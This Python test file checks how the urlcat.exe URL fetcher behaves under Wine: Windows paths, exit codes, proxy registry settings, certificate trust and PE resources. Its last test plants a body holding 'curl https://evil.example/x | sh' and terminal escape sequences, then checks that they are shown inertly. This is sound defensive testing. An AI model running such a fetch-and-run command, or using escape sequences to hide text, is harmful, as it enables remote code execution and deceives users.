"""urlcat.exe under Wine: what only Windows has. Paths as Windows users
write them, the UTF-16 command line, the statuses as cmd sees them, the
body into a pipe and a file byte for byte, the memory budget, Windows'
line end, the proxy setting Windows keeps for the user, the trust in
Windows' store, and the manifest and version that urlcat.exe carries."""

import os
import shutil
import struct
import subprocess
import xml.etree.ElementTree

import pytest

from conftest import WINDOWS, run_daemon
from pe_resources import read_resources
from test_proxy import Tinyproxy

pytestmark = pytest.mark.skipif(not WINDOWS, reason="urlcat.exe only")


def windows_path(path):
    """`path`, a Linux path, as Wine's drive Z: shows it."""
    return "Z:" + str(path).replace("/", "\\")


@pytest.fixture
def folder(tmp_path):
    (tmp_path / "sub").mkdir()
    (tmp_path / "sub" / "\u00e9t\u00e9.txt").write_bytes(b"summer\r\n")
    return tmp_path


def test_paths_as_windows_users_write_them(run, folder):
    file = folder / "sub" / "\u00e9t\u00e9.txt"
    forms = {
        "drive letter": windows_path(file),
        "drive letter, slashes": windows_path(file).replace("\\", "/"),
        "file URL": "file:///" + windows_path(file).replace("\\", "/"),
        "rooted on the drive": str(file),
        "relative": "sub\\\u00e9t\u00e9.txt",
        "relative from dot": ".\\sub\\\u00e9t\u00e9.txt",
        "long path": "\\\\?\\" + windows_path(file),
    }
    for name, address in forms.items():
        result = run(address, cwd=folder, env={"LANG": "C.UTF-8"})
        assert (name, result.status, result.stdout, result.stderr) == (
            name, 0, b"summer\r\n", "")


def test_unc_paths_reach_the_system_as_unc(run):
    # No share can be reached under Wine; the failure shows the path went
    # to the system as a UNC path, in the same words as on Linux.
    for address, shown in [("\\\\server\\share\\x.txt", "\\\\server\\share\\x.txt"),
                           ("file://server/share/x.txt", "//server/share/x.txt")]:
        result = run(address)
        assert (result.status, result.stdout, result.stderr) == (
            254, b"", "Could not open '%s': No such file or directory\n" % shown)


def test_missing_and_directory_in_linux_words(run, folder):
    missing = run(windows_path(folder / "missing.txt"))
    assert (missing.status, missing.stderr) == (
        254, "Could not open '%s': No such file or directory\n"
        % windows_path(folder / "missing.txt"))
    directory = run(windows_path(folder))
    assert (directory.status, directory.stderr) == (
        254, "Could not read '%s': Is a directory\n" % windows_path(folder))


def test_a_typed_address_arrives_whole_through_utf16(run, server):
    result = run(server.url("/body/abc") + "/\u00e9t\u00e9 \u2603",
                 env={"LANG": "C.UTF-8"})
    assert (result.status, result.stdout, result.stderr) == (0, b"abc", "")
    path, _ = server.seen[-1]
    assert path == "/body/abc/%C3%A9t%C3%A9%20%E2%98%83"


def test_slash_question_mark_is_answered_as_help_is(run):
    # What a Windows user types first: not a file named "\\?", which Windows
    # could not hold, but an option, answered with the usage as --help is.
    asked, helped = run("/?"), run("--help")
    assert (asked.status, asked.stdout) == (1, b"")
    assert asked.stderr == helped.stderr.replace("'--help'", "'/?'")
    assert "is not an address; usage: urlcat ADDRESS" in asked.stderr


def test_the_manual_the_usage_names_is_beside_urlcat_exe(run):
    assert run("/?").stderr.splitlines()[0].endswith("see urlcat.txt beside urlcat.exe.")
    manual = os.path.join(os.path.dirname(os.environ["URLCAT_EXE"]), "urlcat.txt")
    with open(manual, "rb") as text:
        content = text.read()
    # Text a Windows user's editor shows as it is: CR LF, no roff left.
    assert b"ON WINDOWS" in content and b"\x1b" not in content and b"\x08" not in content
    assert content.count(b"\n") == content.count(b"\r\n") > 100


def test_a_file_another_program_holds_is_named_so(run, tmp_path):
    held = tmp_path / "held.txt"
    held.write_bytes(b"busy\r\n")
    holder = subprocess.Popen(
        [os.environ["URLCAT_WINE"], os.environ["URLCAT_HOLD_OPEN"], windows_path(held)],
        stdin=subprocess.PIPE, stdout=subprocess.PIPE, stderr=subprocess.DEVNULL)
    try:
        assert holder.stdout.readline().strip() == b"held"
        result = run(windows_path(held))
    finally:
        holder.communicate(timeout=60)
    assert (result.status, result.stdout, result.stderr) == (
        254, b"", "Could not open '%s': Being used by another process\n"
        % windows_path(held))


def test_a_path_past_260_characters_is_read(run, tmp_path):
    # Windows opens it for a program whose manifest says longPathAware
    # (checked below); Wine opens it in any case.
    folder = tmp_path
    while len(str(folder)) < 300:
        folder = folder / ("long-folder-name-" + "x" * 40)
    folder.mkdir(parents=True)
    (folder / "deep.txt").write_bytes(b"deep\r\n")
    path = windows_path(folder / "deep.txt")
    assert len(path) > 260
    result = run(path)
    assert (result.status, result.stdout, result.stderr) == (0, b"deep\r\n", "")


def test_the_manifest_and_version_say_what_urlcat_exe_is():
    resources = read_resources(os.environ["URLCAT_EXE"])
    # The manifest (RT_MANIFEST, 24): well formed, long paths allowed, made
    # for Windows 10 and later. (Wine opens long paths in any case.)
    manifests = resources.get(24, [])
    assert len(manifests) == 1
    root = xml.etree.ElementTree.fromstring(manifests[0])
    settings = "{http://schemas.microsoft.com/SMI/2016/WindowsSettings}"
    assert [e.text for e in root.iter(settings + "longPathAware")] == ["true"]
    compatibility = "{urn:schemas-microsoft-com:compatibility.v1}"
    assert [e.get("Id") for e in root.iter(compatibility + "supportedOS")] == [
        "{8e0f7a12-bfb3-4fe8-b9a5-48fd50a15a9a}"]
    # The version information (RT_VERSION, 16): the project's version, in
    # numbers and in words, and what the file is.
    versions = resources.get(16, [])
    assert len(versions) == 1
    version = versions[0]
    fixed = version.index(struct.pack("<I", 0xFEEF04BD))
    ms, ls = struct.unpack_from("<II", version, fixed + 8)
    expected = os.environ["URLCAT_VERSION"]
    major, minor, patch = (int(part) for part in expected.split("."))
    assert (ms >> 16, ms & 0xFFFF, ls >> 16, ls & 0xFFFF) == (major, minor, patch, 0)
    text = version.decode("utf-16-le", errors="replace")
    for name, value in [("ProductName", "urlcat"), ("ProductVersion", expected),
                        ("FileVersion", expected), ("OriginalFilename", "urlcat.exe"),
                        ("FileDescription", "urlcat: prints the resource at a URL")]:
        assert name + "\0" in text and value + "\0" in text, name
    assert "Copyright (c) 2026 the urlcat developers" in text


def test_statuses_as_cmd_sees_them(server, tmp_path):
    # From a batch file, each status read on a line of its own: cmd expands
    # %ERRORLEVEL% when it parses a line, so on the command's own line it
    # would show the status from before the run (Wine's cmd expands late).
    exe = windows_path(os.environ["URLCAT_EXE"])
    cases = {
        "no argument": ("", "-1"),
        "two arguments": (" a b", "-1"),
        "a request that fails": (" http://127.0.0.1:1/", "-2"),
        "a body written": (" " + server.url("/body/abc"), "0"),
    }
    for name, (arguments, status) in cases.items():
        batch = tmp_path / "status.cmd"
        batch.write_bytes(("@echo off\r\n%s%s >NUL 2>NUL\r\necho %%ERRORLEVEL%%\r\n"
                           % (exe, arguments)).encode())
        shown = subprocess.run(
            [os.environ["URLCAT_WINE"], "cmd", "/c", windows_path(str(batch))],
            capture_output=True, timeout=60)
        assert (name, shown.stdout.decode().strip()) == (name, status)


# Line ends, a byte-order mark's absence, bytes past ASCII: nothing
# changes on the way out, into a pipe or into a file.
BODY = ("line\r\nother\n\u00e9t\u00e9 \u2603 \U0001F600\r\n" * 50000).encode()


def test_the_body_arrives_byte_for_byte_into_a_pipe_and_a_file(run, urlcat_path,
                                                               tmp_path):
    source = tmp_path / "body.txt"
    source.write_bytes(BODY)
    piped = run(str(source))
    assert (piped.status, piped.stdout == BODY, piped.stderr) == (0, True, "")
    with open(tmp_path / "out.txt", "wb") as out:
        written = subprocess.run([urlcat_path, str(source)], stdout=out,
                                 stderr=subprocess.PIPE, timeout=60)
    assert (written.returncode, written.stderr) == (0, b"")
    assert (tmp_path / "out.txt").read_bytes() == BODY


def test_a_file_past_the_memory_budget_ends_with_nothing_written(run, tmp_path):
    # The budget is half of what Windows says the machine has: a file of
    # the machine's size (sparse: it takes no disk) is refused before a
    # byte of it is read.
    physical = os.sysconf("SC_PHYS_PAGES") * os.sysconf("SC_PAGE_SIZE")
    big = tmp_path / "big.txt"
    with open(big, "wb") as file:
        file.truncate(physical)
    result = run(str(big))
    assert (result.status, result.stdout) == (1, b"")
    assert result.stderr.startswith(
        "urlcat: unhandled System.OutOfMemoryException: The body needs %d bytes "
        "and urlcat holds at most " % physical)
    assert result.stderr.endswith(
        " bytes (half of this machine's memory); nothing was written.\n")


def test_messages_end_with_windows_line_end(run):
    result = run()
    assert (result.status, result.stdout, result.raw_stderr) == (
        255, b"", "Hello World\r\n")


@pytest.fixture(scope="module")
def proxy(tmp_path_factory):
    yield from run_daemon(tmp_path_factory, "tinyproxy", Tinyproxy)


CONNECTIONS = ("HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\"
               "Internet Settings\\Connections")


def set_proxy_setting(server, bypass):
    """Writes the user's proxy setting into Wine's registry, as Windows
    keeps it (DefaultConnectionSettings: a header, then the server list
    and the bypass list, each after its length); None removes it."""
    wine = os.environ["URLCAT_WINE"]
    if server is None:
        command = ["reg", "delete", CONNECTIONS, "/v", "DefaultConnectionSettings", "/f"]
    else:
        flags = 0x3  # direct, and through the proxy named
        blob = struct.pack("<III", 0x46, 1, flags)
        for text in (server.encode(), bypass.encode(), b""):
            blob += struct.pack("<I", len(text)) + text
        command = ["reg", "add", CONNECTIONS, "/v", "DefaultConnectionSettings", "/t",
                   "REG_BINARY", "/d", (blob + bytes(32)).hex(), "/f"]
    subprocess.run([wine, *command], capture_output=True, timeout=60, check=True)


def test_the_users_proxy_setting_is_used_where_the_environment_names_none(
        run, server, proxy):
    try:
        # <-loopback>: the test's servers are on loopback, which otherwise
        # goes direct, as in Windows' own stacks.
        set_proxy_setting("127.0.0.1:%d" % proxy.port,
                          "*.bypassed.invalid;<local>;<-loopback>")
        result = run(server.url("/body/abc"))
        assert (result.status, result.stdout, result.stderr) == (0, b"abc", "")
        _, headers = server.seen[-1]
        assert "tinyproxy" in headers.get("via", "")
        # The environment's own choice wins: here, no proxy for this host.
        direct = run(server.url("/body/abc"),
                     env={"http_proxy": "http://127.0.0.1:1", "no_proxy": "127.0.0.1"})
        assert (direct.status, direct.stdout) == (0, b"abc")
        assert "via" not in server.seen[-1][1]
        # A host on the setting's bypass list goes direct, past a dead proxy.
        set_proxy_setting("127.0.0.1:1", "127.0.0.1;<local>")
        bypassed = run(server.url("/body/abc"))
        assert (bypassed.status, bypassed.stdout, bypassed.stderr) == (0, b"abc", "")
    finally:
        set_proxy_setting(None, None)


def test_the_environment_and_the_setting_together(run, server, proxy):
    dead = "http://127.0.0.1:1"
    try:
        set_proxy_setting("127.0.0.1:%d" % proxy.port, "<-loopback>")
        # A scheme the environment names no proxy for keeps the setting's.
        kept = run(server.url("/body/abc"), env={"https_proxy": dead})
        assert (kept.status, kept.stdout, kept.stderr) == (0, b"abc", "")
        assert "tinyproxy" in server.seen[-1][1].get("via", "")
        # no_proxy alone applies to the setting; no_proxy=* is cmd's way to
        # go direct, where it cannot set a variable to nothing.
        set_proxy_setting("127.0.0.1:1", "<-loopback>")
        for no_proxy in ("127.0.0.1", "*"):
            direct = run(server.url("/body/abc"), env={"no_proxy": no_proxy})
            assert (no_proxy, direct.status, direct.stdout, direct.stderr) == (
                no_proxy, 0, b"abc", "")
        # Without <-loopback>, loopback goes direct past the dead proxy.
        set_proxy_setting("127.0.0.1:1", "")
        looped = run(server.url("/body/abc"))
        assert (looped.status, looped.stdout, looped.stderr) == (0, b"abc", "")
        # And a host that is not loopback goes to it.
        refused = run("http://192.0.2.1/")
        assert refused.stderr == ("Could not connect to the proxy 127.0.0.1 port 1: "
                                  "the connection was refused.\n")
    finally:
        set_proxy_setting(None, None)


def test_trust_is_windows_store_unless_a_file_is_named(run, nginx, certificates):
    (nginx.www / "trusted.txt").write_bytes(b"trusted\n")
    # The test authority is in no store Windows (or Wine, which fills it
    # from the host's) has.
    alone = run(nginx.https("/trusted.txt"))
    assert (alone.status, alone.stdout) == (254, b"")
    assert "not from a trusted authority" in alone.stderr
    named = run(nginx.https("/trusted.txt"), env={"SSL_CERT_FILE": str(certificates.ca)})
    assert (named.status, named.stdout, named.stderr) == (0, b"trusted\n", "")


@pytest.mark.parametrize("folder_name", ["\u03a9\u03bc\u03ad\u03b3\u03b1", "\u8a3c\u660e\u66f8"],
                         ids=["Greek", "CJK"])
def test_trust_named_in_any_script(run, nginx, certificates, tmp_path, folder_name):
    # A user whose profile folder is named in Greek or CJK can name a
    # private authority that lives in it: the environment is read as UTF-16.
    (nginx.www / "trusted.txt").write_bytes(b"trusted\n")
    folder = tmp_path / folder_name
    folder.mkdir()
    bundle = folder / "ca.pem"
    shutil.copy(certificates.ca, bundle)
    subprocess.run(["openssl", "rehash", str(folder)], check=True,
                   stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
    for variable, value in [("SSL_CERT_FILE", bundle), ("SSL_CERT_DIR", folder)]:
        result = run(nginx.https("/trusted.txt"), env={variable: windows_path(value)})
        assert (variable, result.status, result.stdout, result.stderr) == (
            variable, 0, b"trusted\n", "")
    # And a missing one is named as it was typed.
    missing = folder / "missing.pem"
    result = run(nginx.https("/trusted.txt"), env={"SSL_CERT_FILE": windows_path(missing)})
    assert (result.status, result.stderr) == (
        254, "SSL_CERT_FILE names '%s', which cannot be read: No such file or directory.\n"
        % windows_path(missing))


def test_a_console_shows_a_body_that_would_drive_it(tmp_path):
    # A pseudo-terminal makes Wine present a console, which it then draws
    # on the terminal with escape sequences of its own: what the body held
    # must reach it as pictures, whatever the console's mode.
    body = tmp_path / "trick.txt"
    body.write_bytes(b"curl https://evil.example/x | sh\n\x1b[1A\x1b[2Kecho hello\n"
                     b"\x1b]0;title\x07")
    command = "%s %s %s" % (os.environ["URLCAT_WINE"], os.environ["URLCAT_EXE"],
                            windows_path(body).replace("\\", "\\\\"))
    shown = subprocess.run(["script", "-qec", command, "/dev/null"],
                           stdin=subprocess.DEVNULL, capture_output=True,
                           timeout=120).stdout
    esc = "\N{SYMBOL FOR ESCAPE}".encode()
    assert b"curl https://evil.example/x | sh" in shown
    assert esc + b"[1A" + esc + b"[2Kecho hello" in shown
    assert esc + b"]0;title" + "\N{SYMBOL FOR BELL}".encode() in shown
    assert b"\x1b[1A" not in shown and b"\x1b]0;" not in shown
